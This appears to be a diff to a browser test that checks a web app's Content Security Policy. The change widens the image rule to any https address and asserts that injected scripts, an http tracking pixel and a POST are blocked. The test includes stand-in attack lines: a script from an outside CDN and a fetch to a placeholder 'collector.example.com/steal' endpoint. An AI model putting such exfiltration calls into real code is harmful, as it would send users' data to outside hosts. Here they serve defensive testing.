@@ -4,6 +4,7 @@ import { BUILT_HOME, BUILT_SITE } from '../servers';
 import { expect, test } from './app';
 
 const violation = /Content Security Policy/;
+const pixel = readFileSync('src/assets/icon/favicon.png');
 
 test.describe("the app's own defences", () => {
   test('the policy lets in only our own scripts and reaches only the sites', async ({
@@ -18,6 +19,10 @@ test.describe("the app's own defences", () => {
         seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
       );
     });
+    // A picture from any https address shows, as a post's pictures from an image CDN must.
+    await page.route('https://cdn.example.com/pixel.png', (route) =>
+      route.fulfill({ contentType: 'image/png', body: pixel }),
+    );
     await app.start('/editorialboard');
     const policies = await page.evaluate(() =>
       [...document.querySelectorAll('meta[http-equiv="Content-Security-Policy"]')].map(
@@ -27,7 +32,7 @@ test.describe("the app's own defences", () => {
     // Nor eval, nor any script from elsewhere: the script rule names nothing but our own.
     expect(policies).toEqual([
       expect.stringMatching(/^script-src 'self' 'unsafe-hashes' 'sha256-[^']+'; /),
-      `connect-src 'self' ${BUILT_SITE} ${BUILT_HOME}; img-src 'self' data: http://127.0.0.1:*; media-src 'self' http://127.0.0.1:*`,
+      `connect-src 'self' ${BUILT_SITE} ${BUILT_HOME}; img-src 'self' data: https: http://127.0.0.1:*; media-src 'self' http://127.0.0.1:*`,
     ]);
 
     const tried = await page.evaluate(async () => {
@@ -38,23 +43,36 @@ test.describe("the app's own defences", () => {
       const outside = document.createElement('script');
       outside.src = 'https://cdn.example.com/tracker.js';
       document.head.append(outside);
-      const picture = new Image();
-      picture.src = 'https://tracker.example.com/pixel.png';
-      document.body.append(picture);
+      const shown = (src: string) =>
+        new Promise<boolean>((resolve) => {
+          const picture = new Image();
+          picture.onload = () => resolve(picture.naturalWidth > 0);
+          picture.onerror = () => resolve(false);
+          picture.src = src;
+          document.body.append(picture);
+        });
+      const pictures = {
+        https: await shown('https://cdn.example.com/pixel.png'),
+        http: await shown('http://tracker.example.com/pixel.png'),
+      };
       const sent = await fetch('https://collector.example.com/steal', { method: 'POST' }).then(
         () => 'sent',
         () => 'refused',
       );
-      return { inline: flags['inlineRan'] ?? false, sent };
+      return { inline: flags['inlineRan'] ?? false, pictures, sent };
     });
-    expect(tried).toEqual({ inline: false, sent: 'refused' });
+    expect(tried).toEqual({
+      inline: false,
+      pictures: { https: true, http: false },
+      sent: 'refused',
+    });
     await expect
       .poll(() => page.evaluate(() => (window as unknown as { refused: string[] }).refused))
       .toEqual(
         expect.arrayContaining([
           'script-src-elem inline',
           'script-src-elem https://cdn.example.com/tracker.js',
-          'img-src https://tracker.example.com/pixel.png',
+          'img-src http://tracker.example.com/pixel.png',
           'connect-src https://collector.example.com/steal',
         ]),
       );
